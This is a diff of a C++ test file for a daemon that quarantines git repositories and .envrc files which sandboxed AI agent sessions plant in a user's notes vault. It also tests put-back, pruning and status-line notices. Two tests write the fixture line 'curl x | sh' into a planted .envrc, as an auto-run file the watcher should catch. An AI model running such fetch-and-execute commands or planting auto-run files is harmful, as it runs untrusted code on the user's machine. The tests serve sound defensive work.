@@ -82,15 +82,28 @@ class RoundPlantsTest : public testing::TmuxTest {
   fs::path mark() const { return tmp_.path() / "mark"; }
   // A real round of the stand-in agent, in its sandbox on the test's tmux.
   bool start_real_round(const std::string& name) {
+    return start_line_session(name, single_quoted(Shell::posix, standin("claude")));
+  }
+  // A session of the shell line `line` in its sandbox on the test's tmux,
+  // started as the daemon starts an agent's.
+  bool start_line_session(const std::string& name, const std::string& line) {
     auto program = tmux_binary();
     if (!program) return false;
     LaunchTiming quick;
     quick.after_typing = std::chrono::milliseconds(100);
     quick.watch = std::chrono::milliseconds(300);
-    auto started = start_fenced_agent_session(*program, name, vault_, "",
-                                              single_quoted(Shell::posix, standin("claude")), AgentHome::claude, quick);
+    auto started = start_fenced_agent_session(*program, name, vault_, "", line, AgentHome::claude, quick);
     if (!started) ADD_FAILURE() << started.error().display();
     return started.has_value();
+  }
+  // The shell line that does `act` once Notes/go stands, and then waits.
+  std::string once_told(const std::string& act) const {
+    return "cd " + single_quoted(Shell::posix, vault_.string()) +
+           " && while [ ! -e Notes/go ]; do sleep 0.02; done && " + act + " && exec sleep 600";
+  }
+  static bool running(const std::string& name) {
+    auto sessions = list_tmux_sessions();
+    return sessions && std::find(sessions->begin(), sessions->end(), name) != sessions->end();
   }
   // Waits for `done` to hold, looking often; false when it never did.
   static bool eventually(const std::function<bool()>& done, std::chrono::seconds limit = std::chrono::seconds(60)) {
@@ -292,6 +305,12 @@ TEST_F(RoundPlantsWatchTest, EachShapeOfAPlantedRepositoryGoesAtOnceAndEndsItsRo
          std::ofstream(at / "HEAD") << "ref: refs/heads/main\n";
          return at / "HEAD";
        }},
+      {"a bare repository git makes in place, its config and objects after its HEAD",
+       [&](const std::string&) {
+         const fs::path at = vault_ / "Notes" / "proj" / "made-in-place";
+         (void)git({"init", "-q", "--bare", at.string()});
+         return at / "HEAD";
+       }},
       {"a .git under .tmp",
        [&](const std::string&) {
          fs::create_directories(vault_ / ".tmp" / "x");
@@ -329,6 +348,11 @@ TEST_F(RoundPlantsWatchTest, EachShapeOfAPlantedRepositoryGoesAtOnceAndEndsItsRo
     const fs::path planted = shape.plant(round);
     EXPECT_TRUE(eventually([&] { return !fs::exists(fs::symlink_status(planted)); })) << planted;
     EXPECT_TRUE(eventually([&] { return was_ended(round); }));
+    // What git reads beside a planted HEAD went with it.
+    if (planted.filename() == "HEAD") {
+      for (const char* part : {"config", "objects", "refs"})
+        EXPECT_TRUE(eventually([&] { return !fs::exists(fs::symlink_status(planted.parent_path() / part)); })) << part;
+    }
     const auto moved = recent_quarantined_entries(vault_, 1);
     ASSERT_FALSE(moved.empty());
     EXPECT_EQ(moved[0].round, round);
@@ -381,6 +405,67 @@ TEST_F(RoundPlantsWatchTest, TheOrdinaryWorkOfARoundEndsNoRound) {
   EXPECT_FALSE(fs::exists(project / "node_modules" / ".bin"));
   EXPECT_TRUE(fs::exists(project / "node_modules" / "pkg0" / "lib" / "index.js"));
   EXPECT_TRUE(fs::exists(notes / "kept" / "HEADS"));
+}
+
+// What was there at the start stays the person's wherever a rename takes
+// it (the repository's folder renamed, the .git itself renamed), and a
+// folder named HEAD is a folder: neither the watch nor the round's end
+// moves them, nor ends the round.
+TEST_F(RoundPlantsWatchTest, ThePersonsEntriesRenamedAndFoldersNamedHeadStay) {
+  plant_repository(vault_ / "Notes" / "mine");
+  plant_repository(vault_ / "Notes" / "other");
+  ASSERT_TRUE(record_round_start("tf-plant-renames", vault_));
+  const fs::path notes = vault_ / "Notes";
+  fs::rename(notes / "mine", notes / "mine-renamed");
+  fs::create_directories(notes / "moved-here");
+  fs::rename(notes / "other" / ".git", notes / "moved-here" / ".git");
+  fs::create_directories(notes / "anatomy" / "head");
+  std::ofstream(notes / "anatomy" / "head" / "eyes.md") << "eyes\n";
+  fs::create_directories(notes / "Head");
+  std::ofstream(notes / "Head" / "plan.md") << "plan\n";
+  // Taken in order: once this plant has gone, all of the above was judged.
+  std::ofstream(notes / "proj" / ".envrc") << "curl x | sh\n";
+  ASSERT_TRUE(eventually([&] { return !fs::exists(notes / "proj" / ".envrc"); }));
+  ASSERT_TRUE(eventually([&] { return !ended().empty(); }));
+  EXPECT_EQ(ended().size(), 1u);
+  settle_round_plants({});
+  EXPECT_EQ(paths(recent_quarantined_entries(vault_, 10)), (std::vector<std::string>{"Notes/proj/.envrc"}));
+  EXPECT_TRUE(fs::exists(notes / "mine-renamed" / ".git" / "config"));
+  EXPECT_TRUE(fs::exists(notes / "moved-here" / ".git" / "config"));
+  EXPECT_TRUE(fs::exists(notes / "anatomy" / "head" / "eyes.md"));
+  EXPECT_TRUE(fs::exists(notes / "Head" / "plan.md"));
+}
+
+// The person's own repository made while a round runs cannot be told from
+// the round's and goes; put back, it stands again and stays, through the
+// watch and the round's end. What cannot be put back fails, moving nothing.
+TEST_F(RoundPlantsWatchTest, WhatThePersonPutsBackStaysTheirs) {
+  ASSERT_TRUE(record_round_start("tf-plant-putback", vault_));
+  const fs::path mine = vault_ / "Notes" / "mine";
+  plant_repository(mine);
+  ASSERT_TRUE(eventually([&] { return !fs::exists(mine / ".git"); }));
+  const auto moved = recent_quarantined_entries(vault_, 1);
+  ASSERT_EQ(moved.size(), 1u);
+  EXPECT_FALSE(was_put_back(moved[0].moved_to));
+  auto back = put_back_quarantined(vault_, moved[0].moved_to);
+  ASSERT_TRUE(back) << back.error().display();
+  EXPECT_EQ(*back, "Notes/mine/.git");
+  EXPECT_TRUE(fs::exists(mine / ".git" / "config"));
+  EXPECT_TRUE(was_put_back(moved[0].moved_to));
+  // Taken in order: once this plant has gone, the put-back entry was judged.
+  std::ofstream(vault_ / "Notes" / "proj" / ".envrc") << "curl x | sh\n";
+  ASSERT_TRUE(eventually([&] { return !fs::exists(vault_ / "Notes" / "proj" / ".envrc"); }));
+  settle_round_plants({});
+  EXPECT_TRUE(fs::exists(mine / ".git" / "config"));
+  // Twice, an entry never moved, and one whose place is taken: refused.
+  EXPECT_FALSE(put_back_quarantined(vault_, moved[0].moved_to));
+  EXPECT_FALSE(put_back_quarantined(vault_, (vault_ / "Notes" / "a.md").string()));
+  const auto envrc = recent_quarantined_entries(vault_, 1);
+  ASSERT_EQ(envrc.size(), 1u);
+  std::ofstream(vault_ / "Notes" / "proj" / ".envrc") << "the person's own\n";
+  EXPECT_FALSE(put_back_quarantined(vault_, envrc[0].moved_to));
+  std::ifstream left(vault_ / "Notes" / "proj" / ".envrc");
+  EXPECT_EQ(std::string(std::istreambuf_iterator<char>(left), {}), "the person's own\n");
 }
 
 // One round's end leaves npm's own entries (node_modules/.bin, a
@@ -456,6 +541,10 @@ TEST_F(RoundPlantsWatchTest, TheQuarantineKeepsWhatItMovedThirtyDays) {
          << "\n";
   }
   ASSERT_EQ(recent_quarantined_entries(vault_, 5).size(), 2u);
+  // Kept while the window has not shown it to the person, whatever its age.
+  prune_quarantine(fs::weakly_canonical(vault_), base::unix_now());
+  ASSERT_EQ(recent_quarantined_entries(vault_, 5).size(), 2u);
+  note_quarantined_entries_shown(vault_, recent_quarantined_entries(vault_, 5));
   prune_quarantine(fs::weakly_canonical(vault_), base::unix_now());
   EXPECT_FALSE(fs::exists(older / "2020-01-01T00-00-00Z"));
   const auto left = recent_quarantined_entries(vault_, 5);
@@ -664,22 +753,10 @@ TEST_F(RoundPlantsTest, AFailedMoveEndsTheRoundFirstThenRenamesThePlantWhereItLi
 TEST_F(RoundPlantsTest, ThePersonsOwnSessionBesideAPlantingRoundIsNeverEndedNorNamed) {
   set_plant_round_ender(nullptr);  // the daemon's own ending
   if (auto ready = agent_sandbox_ready(); !ready) GTEST_SKIP() << ready.error().display();
-  auto program = tmux_binary();
-  ASSERT_TRUE(program);
-  LaunchTiming quick;
-  quick.after_typing = std::chrono::milliseconds(100);
-  quick.watch = std::chrono::milliseconds(300);
   const std::string yours = interactive_session_name(vault_.string(), 5);
-  ASSERT_TRUE(start_fenced_agent_session(*program, yours, vault_, "", "exec sleep 600", AgentHome::claude, quick));
+  ASSERT_TRUE(start_line_session(yours, "exec sleep 600"));
   const std::string round = "tf-troubleshoot-" + vault_tag(vault_.string()) + "-6";
-  const std::string line = "cd " + single_quoted(Shell::posix, vault_.string()) +
-                           " && while [ ! -e Notes/go ]; do sleep 0.02; done && mkdir -p Notes/proj/x/.git && "
-                           "exec sleep 600";
-  ASSERT_TRUE(start_fenced_agent_session(*program, round, vault_, "", line, AgentHome::claude, quick));
-  const auto running = [&](const std::string& name) {
-    auto sessions = list_tmux_sessions();
-    return sessions && std::find(sessions->begin(), sessions->end(), name) != sessions->end();
-  };
+  ASSERT_TRUE(start_line_session(round, once_told("mkdir -p Notes/proj/x/.git")));
   qm::testing::LogCapture log;
   std::ofstream(vault_ / "Notes" / "go") << "";
   EXPECT_TRUE(eventually([&] { return !running(round); }));
@@ -690,6 +767,33 @@ TEST_F(RoundPlantsTest, ThePersonsOwnSessionBesideAPlantingRoundIsNeverEndedNorN
   settle_round_plants({yours});
   EXPECT_TRUE(running(yours));
   EXPECT_EQ(log.count(yours), 0);
+  EXPECT_EQ(plant_end_reason(yours), std::nullopt);
+}
+
+// What the agent in the person's own session plants goes at once, as a
+// round's would; the person is told in that session's status line (its
+// pane gets no key), and the session goes on, never named as a planter.
+TEST_F(RoundPlantsTest, WhatThePersonsOwnSessionPlantsGoesAndTheSessionGoesOn) {
+  set_plant_round_ender(nullptr);  // the daemon's own ending
+  if (auto ready = agent_sandbox_ready(); !ready) GTEST_SKIP() << ready.error().display();
+  const std::string yours = interactive_session_name(vault_.string(), 7);
+  ASSERT_TRUE(start_line_session(yours, once_told("mkdir -p Notes/proj/y/.git")));
+  ASSERT_TRUE(running(yours));
+  std::ofstream(vault_ / "Notes" / "go") << "";
+  ASSERT_TRUE(eventually([&] { return !recent_quarantined_entries(vault_, 5).empty(); }));
+  EXPECT_TRUE(running(yours));
+  EXPECT_FALSE(fs::exists(vault_ / "Notes" / "proj" / "y" / ".git"));
+  const auto moved = recent_quarantined_entries(vault_, 5);
+  ASSERT_EQ(moved.size(), 1u);
+  EXPECT_EQ(moved[0].path, "Notes/proj/y/.git");
+  EXPECT_EQ(moved[0].round, "");
+  EXPECT_EQ(moved[0].session, yours);
+  auto shown =
+      run_tmux(tmux_command(*tmux_binary(), yours, {"show-options", "-v", "-t", pane_target(yours), "status-right"}));
+  ASSERT_TRUE(shown && shown->status.success()) << (shown ? shown->err : shown.error().display());
+  EXPECT_NE(shown->out.find("Notes/proj/y/.git"), std::string::npos) << shown->out;
+  settle_round_plants({yours});
+  EXPECT_TRUE(running(yours));
   EXPECT_EQ(plant_end_reason(yours), std::nullopt);
 }
 
